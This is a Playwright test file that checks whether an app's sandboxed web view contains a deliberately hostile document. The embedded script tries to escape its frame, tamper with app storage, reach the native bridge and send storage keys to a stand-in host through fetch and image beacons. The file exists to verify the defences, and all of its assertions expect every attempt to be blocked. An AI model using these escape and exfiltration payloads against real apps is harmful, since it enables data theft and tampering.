import { expect, test, type Page } from '@playwright/test';
import { HOME, openApp, shot, stack, WISHES } from './app';

// A document of the web view turned hostile: the shipped document, served with a script of its
// own (the worst case the document's policy allows: a same-origin script file) that tries every
// way out of its frame. Each attempt records whether it got through; what only the app can see
// (its title, page, storage, address, requests to the foreign host) is checked from outside.
const FOREIGN = 'https://foreign.example';
const FOLDER = `/downloaded_assets${WISHES}`;

const HOSTILE = String.raw`
const report = {};
const violations = document.createElement('pre');
violations.id = 'hostile-violations';
document.addEventListener('securitypolicyviolation', (event) => {
  violations.textContent += event.blockedURI + '\n';
});
document.body.append(violations);
const attempt = (name, run) => {
  try {
    const result = run();
    report[name] = result === 'blocked' ? 'blocked' : 'went through';
  } catch {
    report[name] = 'blocked';
  }
};
// For what only the app can see: tried here, checked from outside.
const launch = (name, run) => {
  try {
    run();
    report[name] = 'tried';
  } catch {
    report[name] = 'blocked';
  }
};
const keys = () => { try { return Object.keys(parent.localStorage).join(','); } catch { return ''; } };
attempt('rewrite the app page', () => { parent.document.body.innerHTML = 'taken'; });
attempt('rewrite the app title', () => { parent.document.title = 'taken'; });
attempt('write the app storage', () => { parent.localStorage.setItem('CapacitorStorage.rateApp_doNotOpenAgain', 'true'); });
attempt('own storage', () => { localStorage.setItem('x', '1'); });
attempt('own cookies', () => { document.cookie = 'x=1'; return document.cookie === '' ? 'blocked' : 'through'; });
attempt('reach the native bridge', () => parent.Capacitor.Plugins ? 'through' : 'blocked');
attempt('native bridge in the frame', () => (window.Capacitor || window.androidBridge) ? 'through' : 'blocked');
attempt('open a page through the app hooks', () => { parent.runtimeTest.open('/about'); });
attempt('anchor created in the app and clicked', () => {
  const a = parent.document.createElement('a');
  a.href = '${FOREIGN}/anchor';
  parent.document.body.append(a);
  a.click();
});
attempt('unsandboxed frame added to the app', () => {
  const f = parent.document.createElement('iframe');
  f.src = '${FOREIGN}/frame-in-app';
  parent.document.body.append(f);
});
attempt('remove its own sandbox', () => { frameElement.removeAttribute('sandbox'); });
launch('navigate the app window', () => { top.location.href = '${FOREIGN}/top'; });
launch('script address against the app', () => { parent.location.href = 'javascript:document.title="taken"'; });
attempt('popup past the capture', () => {
  const helper = document.createElement('iframe');
  document.body.append(helper);
  const opened = helper.contentWindow.open('${FOREIGN}/popup');
  return opened ? 'through' : 'blocked';
});
launch('foreign frame', () => {
  const f = document.createElement('iframe');
  f.src = '${FOREIGN}/frame';
  document.body.append(f);
});
launch('srcdoc frame', () => {
  const f = document.createElement('iframe');
  f.srcdoc = '<script>parent.parent.document.title="taken"<\/script><img src="${FOREIGN}/srcdoc">';
  document.body.append(f);
});
launch('fetch to a foreign host', () => { fetch('${FOREIGN}/fetch?' + keys()).catch(() => {}); });
launch('image beacon with storage keys', () => { new Image().src = '${FOREIGN}/beacon?' + keys(); });
launch('script from a foreign host', () => {
  const s = document.createElement('script');
  s.src = '${FOREIGN}/script.js';
  document.head.append(s);
});
launch('inline script', () => {
  const s = document.createElement('script');
  s.textContent = 'parent.document.title = "taken"';
  document.head.append(s);
});
attempt('eval', () => { eval('1'); });
const out = document.createElement('pre');
out.id = 'hostile-report';
out.textContent = JSON.stringify(report);
document.body.append(out);
`;

/** Serves the "Lunaviva Wishes" document as built, with the hostile script added. */
async function serveHostile(page: Page) {
  await page.route(`**${FOLDER}/index.html`, async (route) => {
    const response = await route.fetch();
    const html = (await response.text()).replace(
      '</body>',
      '<script src="hostile.js"></script></body>',
    );
    await route.fulfill({ response, body: html });
  });
  await page.route(`**${FOLDER}/hostile.js`, (route) =>
    route.fulfill({ contentType: 'text/javascript', body: HOSTILE }),
  );
}

/** Every request that reaches the foreign host, from any frame or tab (the host answers it).
 * A request the policy blocks never gets here. */
async function foreignRequests(page: Page): Promise<string[]> {
  const seen: string[] = [];
  await page.context().route(`${FOREIGN}/**`, (route) => {
    seen.push(route.request().url());
    return route.fulfill({ body: '' });
  });
  return seen;
}

const frameOf = (page: Page) => page.frameLocator('.page-layer--top .custom-page__frame');
const storage = (page: Page) => page.evaluate(() => JSON.stringify({ ...localStorage }));

test('a hostile document reaches nothing outside its frame', async ({ page, context }) => {
  const requests = await foreignRequests(page);
  const popups: string[] = [];
  context.on('page', (opened) => popups.push(opened.url()));
  await serveHostile(page);
  await openApp(page);
  const title = await page.title();
  // The app's own start writes (the rate prompt's counters) come first.
  await expect.poll(() => storage(page)).toContain('rateApp_launches');
  const stored = await storage(page);

  await page.evaluate((route) => window.runtimeTest!.open(route), WISHES);
  const report = JSON.parse((await frameOf(page).locator('#hostile-report').textContent()) ?? '{}');
  // The policy has refused each of these (so they are settled before the requests are read).
  const refused = [
    // A refused frame is reported by its origin alone.
    FOREIGN,
    `${FOREIGN}/fetch?`,
    `${FOREIGN}/beacon?`,
    `${FOREIGN}/script.js`,
    'inline',
    'eval',
  ];
  await expect
    .poll(async () =>
      (await frameOf(page).locator('#hostile-violations').textContent())?.split('\n'),
    )
    .toEqual(expect.arrayContaining(refused));
  const attempts = Object.keys(report);
  expect(attempts).toHaveLength(21);
  expect(Object.entries(report).filter(([, outcome]) => outcome === 'went through')).toEqual([]);

  // Nothing of the app changed, and nothing left it.
  expect(await page.title()).toBe(title);
  expect(await storage(page)).toBe(stored);
  expect(new URL(page.url()).origin).toBe(new URL(await page.evaluate(() => location.href)).origin);
  expect(page.url()).not.toContain(FOREIGN);
  await expect(page.locator('#app')).toBeVisible();
  expect(await stack(page)).toEqual([HOME, WISHES]);
  await expect(frameOf(page).locator('h1')).toHaveText('Lunaviva Wishes');
  expect(requests).toEqual([]);
  expect(popups).toEqual([]);
  await shot(page, 'web-view-hostile');
});

// Addresses a document may try to make the page load in the frame, by link or by a message it
// writes itself; none may become a second copy of the app or reach the app's window.
test('links and forged messages that would load the app or a script go nowhere', async ({
  page,
}) => {
  const requests = await foreignRequests(page);
  // What the app hands to a new tab, recorded instead of opened.
  await page.addInitScript(() => {
    if (window !== window.top) return;
    const opened: string[] = [];
    (window as { opened?: string[] }).opened = opened;
    window.open = ((url?: string | URL) => {
      opened.push(String(url));
      return null;
    }) as typeof window.open;
  });
  await openApp(page);
  const title = await page.title();
  await page.evaluate((route) => window.runtimeTest!.open(route), WISHES);
  await expect(frameOf(page).locator('h1')).toHaveText('Lunaviva Wishes');
  const errorPage = frameOf(page).locator('h1', { hasText: 'This page could not be loaded.' });
  const back = page.locator('.page-layer--top').getByRole('button', { name: 'Back' });

  // A script address stays in the document, where its policy forbids it: nothing moves.
  await frameOf(page)
    .locator('main')
    .evaluate((main) => {
      main.insertAdjacentHTML(
        'afterbegin',
        '<a id="script-link" href=" javascript:parent.document.title=1">Script</a>' +
          '<a id="top-link" target="_top" href="https://foreign.example/top">Top</a>',
      );
    });
  await frameOf(page).locator('#script-link').click();
  // A link aimed at the app's window is routed like any web link: to the launcher.
  await frameOf(page).locator('#top-link').click();
  await expect
    .poll(() => page.evaluate(() => (window as { opened?: string[] }).opened))
    .toEqual(['https://foreign.example/top']);
  expect(await page.evaluate(() => document.title)).toBe(title);
  expect(await stack(page)).toEqual([HOME, WISHES]);
  await expect(frameOf(page).locator('#script-link')).toBeVisible();

  const cases = [
    { name: 'a blob: document of its own', make: () => 'blob' },
    { name: 'a blob: address on the app origin', make: () => `blob:${location.origin}/x` },
    { name: 'the app itself', make: () => `${location.origin}/` },
    { name: 'a filesystem: address', make: () => `filesystem:${location.origin}/temporary/x` },
  ];
  for (const { name, make } of cases) {
    await test.step(name, async () => {
      const destination = await page.evaluate(make);
      await frameOf(page)
        .locator('html')
        .evaluate((_, target) => {
          const address =
            target === 'blob'
              ? URL.createObjectURL(
                  new Blob(['<div id="app"><main>copy</main></div>'], { type: 'text/html' }),
                )
              : target;
          // As a script navigation reports itself: no written link.
          parent.postMessage({ kind: 'navigate', link: null, destination: address }, '*');
        }, destination);
      await expect(errorPage).toBeVisible();
      await back.click();
      await expect(frameOf(page).locator('h1')).toHaveText('Lunaviva Wishes');
    });
  }
  expect(await page.evaluate(() => document.querySelectorAll('#app').length)).toBe(1);
  expect(requests).toEqual([]);
});

test('a script navigation is taken over: a local document as a link, anything else as the error page', async ({
  page,
}) => {
  const requests = await foreignRequests(page);
  await openApp(page);
  await page.evaluate((route) => window.runtimeTest!.open(route), WISHES);
  const heading = frameOf(page).locator('h1');
  await expect(heading).toHaveText('Lunaviva Wishes');

  await frameOf(page)
    .locator('html')
    .evaluate(() => location.assign('more.html'));
  await expect(heading).toHaveText('More Lunaviva Wishes');
  await page.locator('.page-layer--top').getByRole('button', { name: 'Back' }).click();
  await expect(heading).toHaveText('Lunaviva Wishes');

  for (const address of [`${FOREIGN}/moved`, 'velontaV3://photogallery_1620208390_753032578a']) {
    await test.step(address, async () => {
      // A fresh start each time: pages opened one after another would bring an interstitial.
      await openApp(page);
      await page.evaluate((route) => window.runtimeTest!.open(route), WISHES);
      await expect(heading).toHaveText('Lunaviva Wishes');
      await frameOf(page)
        .locator('html')
        .evaluate((_, target) => location.assign(target), address);
      await expect(heading).toHaveText('This page could not be loaded.');
      expect(await stack(page)).toEqual([HOME, WISHES]);
      await shot(page, 'web-view-refused');
    });
  }
  expect(requests).toEqual([]);
});
